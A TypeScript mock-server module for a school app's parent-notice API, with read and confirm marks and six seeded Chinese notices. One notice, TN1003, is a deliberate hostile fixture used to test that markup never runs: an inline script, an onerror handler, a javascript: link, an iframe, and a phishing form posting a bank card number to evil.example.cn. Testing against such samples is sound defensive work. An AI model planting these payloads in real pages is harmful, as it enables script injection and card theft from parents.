// The notices parents receive from their children's teachers: some to read, some to confirm, with
// files, rich text and one hostile sample whose markup must never run. Each user of a school (see
// oa_workflow.ts) has read marks of their own; reading (1) and confirming (2) only ever move a mark up.
// The notices the school's teachers publish (teacher_notice.ts) reach the parents they name, first.
import { storedAttachment } from './files';
import { schoolStore, whoIs } from './oa_workflow';
import { fail, ok, type Router } from './router';
import { body, pageRows, text, validPaging } from './shared';
import { staticUrl } from './static';
import { markTeacherNotice, receivedTeacherNotices } from './teacher_notice';

const PATH = 'app-api/app/school/notice/';

interface ParentNotice {
  id: string;
  title: string;
  /** HTML, as the teachers' editor writes it. */
  content: (origin: string) => string;
  publicTime: string;
  publicUserName: string;
  publicOrgName: string;
  /** 0 普通, 1 重要, 2 紧急. */
  urgencyType: number;
  /** 0 read only, 1 to confirm. */
  userOperateType: number;
  /** The mark every user starts with. */
  readStatus: number;
  /**
   * Ids are looked up again on each list request, and one that yields no stored attachment is left
   * out of the reply.
   */
  attachIds: string[];
  images: string[];
}

const PHOTO = '1712000000000000101';
const POSTER = '1712000000000000102';
const PDF = '1712000000000000105';
const XLS = '1712000000000000104';

/** The markup a hostile or careless editor could send: none of it may run in the module. */
export const HOSTILE_NOTICE_ID = 'TN1003';

/**
 * The list handler doesn't sort, so this order, newest publicTime first, is the order parents see.
 * The tests pin both the order and the count of six, so a new entry means updating them.
 */
const NOTICES: ParentNotice[] = [
  {
    id: 'TN1001',
    title: '关于组织三年级春游活动的通知',
    // Content is a function of the request's origin so that its image and page links point at the
    // address the client actually called, whatever port the server has.
    content: (origin) =>
      `<h3>春游安排</h3><p>各位家长：学校定于<b>4月18日（周五）</b>组织三年级学生前往<span style="color: #c62828">植物园</span>春游。</p>` +
      '<ul><li>7:50 在校门口集合</li><li>请带好水杯和午餐</li><li>着校服、运动鞋</li></ul>' +
      '<table><tbody><tr><th>时间</th><th>安排</th></tr><tr><td>8:30</td><td>参观温室</td></tr>' +
      '<tr><td>11:30</td><td>午餐</td></tr></tbody></table>' +
      `<p><img src="${staticUrl(origin, 'placeholder.svg')}?w=320&amp;h=120&amp;text=%E8%B7%AF%E7%BA%BF&amp;from=%234FC3F7" alt="路线图"></p>` +
      `<p>详见<a href="${staticUrl(origin, 'page/sports.html')}">活动说明</a>，请确认孩子是否参加。</p>`,
    publicTime: '2025-04-14 09:00:00.000',
    publicUserName: '李老师',
    publicOrgName: '三年级1班',
    urgencyType: 1,
    userOperateType: 1,
    readStatus: 0,
    attachIds: [POSTER, PDF],
    images: [],
  },
  {
    id: 'TN1002',
    title: '家长会通知',
    content: () => '<p>本周五下午三点在各班教室召开家长会，请家长准时参加。</p>',
    publicTime: '2025-04-12 16:30:00.000',
    publicUserName: '王老师',
    publicOrgName: '三年级1班',
    urgencyType: 2,
    userOperateType: 0,
    readStatus: 0,
    attachIds: [],
    images: [],
  },
  {
    id: HOSTILE_NOTICE_ID,
    title: '关于防范电信诈骗的提醒',
    // The script, the onerror handler and the javascript: link each assign a different word to
    // window.__noticeRan, so a page that finds it set can tell which one ran. The iframe, the form
    // and the fixed-position paragraph leave no such trace. The school.html link is ordinary and
    // its presence is tested, as is the order of the script, onerror, iframe and javascript:
    // parts.
    content: (origin) =>
      '<p>近期出现冒充学校收费的诈骗电话，请家长提高警惕。</p>' +
      "<script>window.__noticeRan = 'script'</script>" +
      `<img src="x" onerror="window.__noticeRan = 'onerror'">` +
      '<iframe src="https://evil.example.cn/pay"></iframe>' +
      '<form action="https://evil.example.cn/pay"><input name="card" placeholder="银行卡号"><button>缴费</button></form>' +
      `<p><a href="javascript:window.__noticeRan = 'link'">点此缴费</a></p>` +
      `<p>官方说明请看<a href="${staticUrl(origin, 'page/school.html')}">学校公告</a>。</p>` +
      '<p style="position: fixed; top: 0; left: 0; right: 0; color: #c62828">请立即转账</p>',
    publicTime: '2025-04-10 08:15:00.000',
    publicUserName: '教务处',
    publicOrgName: '诺瓦特尔实验学校',
    urgencyType: 0,
    userOperateType: 0,
    readStatus: 0,
    attachIds: [],
    images: [],
  },
  {
    id: 'TN1004',
    title: '五一放假安排',
    content: () => '<p>5月1日至5日放假，5月6日正常上课。请家长做好假期安全教育。</p>',
    publicTime: '2025-04-08 10:00:00.000',
    publicUserName: '李老师',
    publicOrgName: '三年级1班',
    urgencyType: 0,
    userOperateType: 0,
    readStatus: 1,
    attachIds: [PHOTO],
    images: [],
  },
  {
    id: 'TN1005',
    title: '期中考试成绩确认',
    content: () => '<p>期中考试成绩已发布，请家长查看附件并确认。</p>',
    publicTime: '2025-04-05 18:20:00.000',
    publicUserName: '李老师',
    publicOrgName: '三年级1班',
    urgencyType: 1,
    userOperateType: 1,
    readStatus: 1,
    attachIds: [XLS],
    images: [],
  },
  {
    id: 'TN1006',
    title: '校服征订回执',
    content: () => '<p>校服征订已完成，感谢各位家长的配合。</p>',
    publicTime: '2025-03-28 12:00:00.000',
    publicUserName: '王老师',
    publicOrgName: '三年级1班',
    urgencyType: 0,
    userOperateType: 1,
    readStatus: 2,
    attachIds: [],
    images: [],
  },
];

/** Each user's read marks by notice id, per school. */
const marksOf = schoolStore(() => new Map<string, Map<string, number>>());

/**
 * Finds the caller's own marks in two steps: the token's school selects a map of users, and the
 * user id selects that user's marks. A token without "~" counts as the default user, so "a" and
 * "a~30001" share one map.
 */
function marks(token: string | null): Map<string, number> {
  const { userId } = whoIs(token);
  const school = marksOf(token);
  let mine = school.get(userId);
  if (!mine) {
    // The seed marks are copied into a new map for each user, so a change never reaches NOTICES or
    // another user's marks.
    mine = new Map(NOTICES.map((n) => [n.id, n.readStatus]));
    school.set(userId, mine);
  }
  // This is the stored map itself, not a copy; changeStatus depends on that, as it writes to the
  // result and saves nothing afterwards.
  return mine;
}

/**
 * The two routes meet in marks(): what changeStatus writes there is what the next received call by
 * the same user shows.
 */
export function registerNotice(router: Router): void {
  router
    .get(`${PATH}received`, (req) => {
      // A missing parameter becomes 0 and a non-numeric one NaN, so neither throws here and
      // validPaging has to judge both.
      const pageNo = Number(req.query.get('pageNo'));
      const pageSize = Number(req.query.get('pageSize'));
      if (!validPaging(pageNo, pageSize)) return fail(400, '参数错误');
      const mine = marks(req.token);
      // What the parent's teachers published to them comes first, newest first.
      const rows = [
        ...receivedTeacherNotices(router, req),
        ...NOTICES.map((n) => {
          // flatMap with an empty array makes an unknown attachment vanish instead of leaving a
          // hole in the list.
          const attachs = n.attachIds.flatMap<Record<string, string>>(
            (id) => storedAttachment(router, req.origin, id) ?? [],
          );
          // The read mark comes from the user's map, not from the notice, whose readStatus is only
          // the starting value. Both attachment fields carry the same array.
          return {
            id: n.id,
            title: n.title,
            content: n.content(req.origin),
            publicTime: n.publicTime,
            imageList: n.images,
            publicUserName: n.publicUserName,
            publicOrgName: n.publicOrgName,
            urgencyType: n.urgencyType,
            readStatus: mine.get(n.id) ?? 0,
            userOperateType: n.userOperateType,
            attachList: attachs,
            attachInfoList: attachs,
          };
        }),
      ];
      // The total is counted before the page is cut: with six rows, page 2 of size 4 returns two
      // rows and a total of 6.
      return ok({ totalRows: rows.length, rows: pageRows(rows, pageNo, pageSize) });
    })
    .post(`${PATH}changeStatus`, (req) => {
      const b = body(req);
      const id = text(b?.id);
      const status = text(b?.status);
      // Only the strings "1" and "2" pass; a numeric 2 in the JSON body is refused with 400.
      if (!id || (status !== '1' && status !== '2')) return fail(400, '参数错误');
      const notice = NOTICES.find((n) => n.id === id);
      // An id outside the seeded list is offered to the teachers' notices first; "not found" is
      // the answer only when that gives null or undefined.
      if (!notice) return markTeacherNotice(req, id, status === '1' ? 1 : 2) ?? fail(500, '通知不存在');
      // Reading is allowed on every seeded notice, but confirming only where userOperateType is 1.
      // The check comes before the write, so a refused confirmation leaves the mark as it was.
      if (status === '2' && notice.userOperateType !== 1) return fail(500, '该通知无需确认');
      const mine = marks(req.token);
      // Taking the maximum keeps a mark from falling: 2 followed by a request for 1 stays 2.
      // Repeating a request changes nothing, and an unread notice may go straight from 0 to 2.
      mine.set(id, Math.max(mine.get(id) ?? 0, Number(status)));
      return ok(null, '操作成功');
    });
}
